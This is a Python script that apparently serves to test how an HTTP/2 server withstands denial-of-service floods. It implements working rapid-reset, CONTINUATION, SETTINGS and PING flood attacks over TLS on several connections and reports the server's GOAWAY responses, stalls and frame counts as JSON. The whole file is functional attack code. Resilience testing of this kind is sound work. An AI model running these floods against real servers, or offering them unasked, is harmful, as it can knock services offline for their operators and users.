#!/usr/bin/python3
"""HTTP/2 floods over TLS, for SECONDS on CONNECTIONS connections (one the
server ends is replaced by a new one):

  rapid_reset         HEADERS (GET /registry/status) and RST_STREAM(CANCEL)
                      at once, a hundred pairs per write, in a tight loop;
  continuation        HEADERS without END_HEADERS, then CONTINUATION frames
                      of 16 KiB of header fields, never END_HEADERS;
  continuation_empty  the same with empty CONTINUATION frames;
  settings            SETTINGS frames, a thousand per write, never reading
                      the ACKs;
  ping                PING frames the same way.

The first two read what the server sends after every write (answering its
SETTINGS); the control floods never read while flooding, and look for the
server's GOAWAY in what arrived once a connection ends or the time is up.
Prints one JSON line: frames sent and their rate, and per connection how it
ended (GOAWAY code, age, frames it took).

  h2_flood.py KIND PORT SECONDS [--connections 4]
"""
import argparse
import collections
import socket
import ssl
import struct
import time

from attack_common import (ACK, CONTINUATION, END_HEADERS, END_STREAM, HEADERS, PING, RST_STREAM,
                           SETTINGS, FrameReader, drain, frame, h2_connect, print_result,
                           request_block, summary_of, tls_context)

BLOCK = request_block("/registry/status")
CANCEL = struct.pack(">I", 8)
# A header field with a literal new name, not indexed: 110 bytes.
FIELD = bytes([0, 7]) + b"x-flood" + bytes([100]) + b"a" * 100
STALL_SECONDS = 2.0


class Flood:
    def __init__(self, kind, sock, start):
        self.kind, self.sock, self.start = kind, sock, start
        self.opened = time.monotonic()
        self.reader = FrameReader()
        self.frames = 0
        self.next_stream = 1
        self.pending = b""  # a batch partly written: resent from where it stopped
        self.pending_frames = 0
        self.unsent_since = None
        self.stalled_at = None
        self.replies = self.refused = 0
        if kind.startswith("continuation"):
            sock.sendall(frame(HEADERS, END_STREAM, 1, BLOCK))
            self.frames += 1

    def batch(self):
        if self.kind == "rapid_reset":
            parts = []
            for _ in range(100):
                stream = self.next_stream
                self.next_stream += 2
                parts.append(frame(HEADERS, END_STREAM | END_HEADERS, stream, BLOCK))
                parts.append(frame(RST_STREAM, 0, stream, CANCEL))
            return b"".join(parts), 200
        if self.kind == "continuation":
            return frame(CONTINUATION, 0, 1, FIELD * (16384 // len(FIELD))) * 4, 4
        if self.kind == "continuation_empty":
            return frame(CONTINUATION, 0, 1) * 1000, 1000
        if self.kind == "settings":
            return frame(SETTINGS, 0, 0, struct.pack(">HI", 3, 100)) * 1000, 1000
        return frame(PING, 0, 0, b"kivoping") * 1000, 1000

    def step(self):
        """Writes (part of) a batch, reads if this kind reads. False: ended."""
        if not self.pending:
            self.pending, self.pending_frames = self.batch()
        try:
            self.sock.settimeout(0.2)
            sent = self.sock.send(self.pending)
            self.pending = self.pending[sent:]
            if not self.pending:
                self.frames += self.pending_frames
            self.unsent_since = None
        except (socket.timeout, ssl.SSLWantWriteError):
            now = time.monotonic()
            self.unsent_since = self.unsent_since or now
            if self.stalled_at is None and now - self.unsent_since > STALL_SECONDS:
                self.stalled_at = round(now - self.start, 2)
        except OSError:
            return False
        if self.kind in ("settings", "ping"):
            return True
        return self.read()

    def read(self):
        try:
            self.sock.settimeout(0)
            while True:
                data = self.sock.recv(1 << 16)
                if not data:
                    return False
                for kind, flags, _, _ in self.reader.feed(data, self.elapsed()):
                    if kind == SETTINGS and not flags & ACK:
                        self.sock.settimeout(1)
                        self.sock.sendall(frame(SETTINGS, ACK, 0))
                        self.sock.settimeout(0)
                    elif kind == HEADERS:
                        self.replies += 1
                    elif kind == RST_STREAM:
                        self.refused += 1
        except (ssl.SSLWantReadError, BlockingIOError, socket.timeout):
            return True
        except OSError:
            return False

    def elapsed(self):
        return round(time.monotonic() - self.start, 2)

    def finish(self, ended):
        # What the server said last (its GOAWAY) may still be unread.
        closed = drain(self.sock, self.reader, self.start, 1.0) or ended
        self.sock.close()
        return {"age_s": round(time.monotonic() - self.opened, 2), "frames": self.frames,
                "closed": closed, "goaway": self.reader.goaway, "goaway_at": self.reader.goaway_at,
                "stalled_at": self.stalled_at, "replies": self.replies,
                "rst_from_server": self.refused}


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("kind", choices=["rapid_reset", "continuation", "continuation_empty",
                                         "settings", "ping"])
    parser.add_argument("port", type=int)
    parser.add_argument("seconds", type=float)
    parser.add_argument("--connections", type=int, default=4)
    args = parser.parse_args()

    context = tls_context(["h2"])
    start = time.monotonic()
    end = start + args.seconds
    floods, ended, connect_errors = [], [], collections.Counter()
    while time.monotonic() < end:
        while len(floods) < args.connections and time.monotonic() < end:
            try:
                floods.append(Flood(args.kind, h2_connect(args.port, context, timeout=5), start))
            except (OSError, ConnectionError) as error:
                connect_errors[str(error)[:60]] += 1
                time.sleep(0.1)
        for flood in list(floods):
            if not flood.step():
                floods.remove(flood)
                ended.append(flood.finish(True))
    frames = sum(r["frames"] for r in ended) + sum(f.frames for f in floods)
    at_end = [flood.finish(False) for flood in floods]
    everything = ended + at_end
    closed = [r for r in everything if r["closed"]]
    result = {
        "attack": "h2_" + args.kind,
        "connections": len(everything),
        "frames_sent": frames,
        "frames_per_s": round(frames / args.seconds),
        "closed_by_server": len(closed),
        "age_at_close_s": summary_of([r["age_s"] for r in closed]),
        "frames_before_close": summary_of([r["frames"] for r in closed]),
        "goaway": dict(collections.Counter(r["goaway"] or "none" for r in everything)),
        "stalled": sum(1 for r in everything if r["stalled_at"] is not None),
        "first_stall_s": min((r["stalled_at"] for r in everything if r["stalled_at"]), default=None),
        "replies": sum(r["replies"] for r in everything),
        "rst_from_server": sum(r["rst_from_server"] for r in everything),
        "open_at_end": sum(1 for r in at_end if not r["closed"]),
    }
    if connect_errors:
        result["connect_errors"] = dict(connect_errors)
    print_result(result)


if __name__ == "__main__":
    main()
